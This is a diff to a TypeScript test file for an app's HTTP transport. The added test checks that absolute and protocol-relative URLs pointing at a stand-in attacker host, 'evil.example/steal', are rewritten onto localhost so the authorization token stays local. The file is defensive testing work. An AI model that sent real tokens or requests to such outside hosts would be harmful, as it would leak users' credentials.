@@ -1,4 +1,6 @@
-import { CapacitorHttp } from '@capacitor/core';
+import { CapacitorHttp, type HttpOptions } from '@capacitor/core';
+import { http, HttpResponse } from 'msw';
+import { server } from '../../mocks/node';
 import { StorageKey } from '@/manager/StorageKeys';
 import { StorageManager } from '@/manager/StorageManager';
 import { memoryBackend } from '@/platform/keyValueBackend';
@@ -71,5 +73,32 @@ describe('transport', () => {
     const { dio } = await startNet();
     await expect(dio.dio.post('/app-user-entity/getUserInfo')).rejects.toBeDefined();
     expect(platform.nativeCalls).toBe(1);
+  });
+});
+
+describe('absolute addresses', () => {
+  afterEach(() => stopNet());
+
+  it('never send the request, or its token, to another host', async () => {
+    const { dio, api, user } = await startNet();
+    const record = await signInAtStandIn(api, user);
+    const seen: Array<{ url: string; authorization: string | null }> = [];
+    server.use(
+      http.all('*', ({ request }) => {
+        seen.push({ url: request.url, authorization: request.headers.get('Authorization') });
+        return HttpResponse.json({ code: 1 });
+      }),
+    );
+    await dio.dio.get('https://evil.example/steal');
+    const sent = new URL(seen[seen.length - 1].url);
+    expect([sent.origin, sent.pathname]).toEqual(['http://localhost', '/app/https://evil.example/steal']);
+    expect(seen[seen.length - 1].authorization).toBe(record.token);
+
+    const calls: HttpOptions[] = [];
+    const native = await startNet({
+      transport: { request: async (o) => (calls.push(o), { status: 200, data: {}, headers: {}, url: '' }) },
+    });
+    await native.dio.dio.get('//evil.example/steal');
+    expect(new URL(calls[0].url).origin).toBe('http://localhost');
   });
 });
